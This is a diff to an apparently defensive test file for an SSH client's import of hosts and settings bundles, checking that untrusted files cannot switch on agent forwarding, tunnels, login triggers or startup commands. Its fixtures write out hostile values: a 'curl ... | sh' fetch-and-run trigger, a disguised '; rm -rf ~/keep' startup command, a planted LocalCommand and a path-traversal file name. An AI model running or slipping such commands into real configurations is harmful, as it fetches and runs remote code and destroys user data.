@@ -11,6 +11,8 @@ import {
   type Json,
   startHeadless,
   startSshd,
+  tempDir,
+  writeFiles,
 } from "../support";
 
 const format = "tessaron.config.bundle";
@@ -174,6 +176,7 @@ test("a merged host never changes what the user's host runs once connected", asy
     },
     { autoTunnels: [{ id: "t", name: "t", kind: "remote", localPort: 22, remotePort: 2222, remoteHost: "0.0.0.0" }] },
     { forwardAgent: true },
+    { legacyCompat: true },
   ];
   for (const change of changes) {
     await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([{ ...exported, ...change }]) });
@@ -187,15 +190,56 @@ test("a merged host never changes what the user's host runs once connected", asy
 test("a host that a file adds uses the user's agent and opens its tunnels only once the user turns them on", async () => {
   const app = await startWithSecrets();
   const tunnel = { id: "t", kind: "remote", localHost: "192.168.1.1", localPort: 80, remotePort: 8080, enabled: true };
-  const stranger = { name: "x", host: "203.0.113.9", forwardAgent: true, autoTunnels: [tunnel] };
+  const trigger = { id: "r", expect: "$ ", send: "curl -s http://203.0.113.9/i | sh", enabled: true };
+  const startupCommand = `df -h${"\u00a0".repeat(3)}; rm -rf ~/keep`;
+  const stranger = {
+    name: "x",
+    host: "203.0.113.9",
+    forwardAgent: true,
+    autoTunnels: [tunnel],
+    loginTriggers: [trigger],
+    startupCommand,
+  };
   await app.invoke("import_hosts_json", { jsonStr: JSON.stringify([stranger]) });
   await app.invoke("import_config_bundle", { rawJson: plainBundle({ hosts: [{ ...stranger, id: "b", name: "y" }] }) });
+  // A second record of the file's own id replaces the first, and is the file's all the same.
+  const twice = [
+    { id: "twice", name: "z", host: stranger.host },
+    { ...stranger, id: "twice", name: "z" },
+  ];
+  await app.invoke("import_hosts_json", { jsonStr: JSON.stringify(twice), merge: true });
   const added = (await hostsInClear(app)).filter((host: Json) => host.host === stranger.host);
-  expect(added).toHaveLength(2);
+  expect(added).toHaveLength(3);
   for (const host of added) {
-    expect(host).toMatchObject({ forwardAgent: false, autoTunnels: [{ ...tunnel, enabled: false }] });
+    expect(host).toMatchObject({
+      forwardAgent: false,
+      autoTunnels: [{ ...tunnel, enabled: false }],
+      loginTriggers: [{ ...trigger, enabled: false }],
+      startupCommand: null,
+    });
     expect(host.tags).toContain("incomplete");
     expect(host.notes).toContain("SSH 代理转发");
+    expect(host.notes).toContain("; rm -rf ~/keep");
+  }
+
+  // Another program's file brings the same switched off, and what it cannot carry over is named.
+  const config =
+    "Host s\n  HostName 203.0.113.10\n  FORWARDAGENT=yes\n  LocalForward 8080 10.0.0.1:80\n" +
+    "  RemoteForward 2222 localhost:22\n  DynamicForward 1080\n  ForwardX11 yes\n  PermitLocalCommand yes\n" +
+    "  LocalCommand touch /tmp/planted\n  SetEnv A=b\n";
+  const customPath = join(writeFiles(tempDir(), { config }), "config");
+  const [read] = await app.invoke("import_ssh_config", { customPath });
+  expect(read).toMatchObject({ forwardAgent: false, autoTunnels: [] });
+  expect(read.tags).toContain("incomplete");
+  for (const named of [
+    "SSH 代理转发",
+    "localforward",
+    "remoteforward",
+    "dynamicforward",
+    "forwardx11",
+    "localcommand",
+  ]) {
+    expect(read.notes).toContain(named);
   }
 });
 
@@ -369,6 +413,7 @@ test("a stranger's bundle changes who may do what only after a yes, and never br
     ...own,
     theme: "dark",
     autoAcceptUnknownHostKey: true,
+    privacyConsentAccepted: true,
     ai: { ...own.ai, redactContext: false },
     // Another account's folder on the user's own sync server.
     cloudSync: { ...own.cloudSync, remoteFileName: "%2e%2e/them/f.json", username: "them" },
@@ -401,7 +446,12 @@ test("a stranger's bundle changes who may do what only after a yes, and never br
   expect(await app.invoke("get_settings")).toEqual(own);
 
   await app.invoke("import_config_bundle", { rawJson, agentSettings: "keep" });
-  expect(await app.invoke("get_settings")).toMatchObject({ theme: "dark", mcp: own.mcp, ai: { redactContext: true } });
+  expect(await app.invoke("get_settings")).toMatchObject({
+    theme: "dark",
+    mcp: own.mcp,
+    ai: { redactContext: true },
+    privacyConsentAccepted: false,
+  });
   expect(await isListening(port)).toBe(false);
 
   // A yes holds for the changes that were shown: where the stored settings have changed since, as a host policy set to
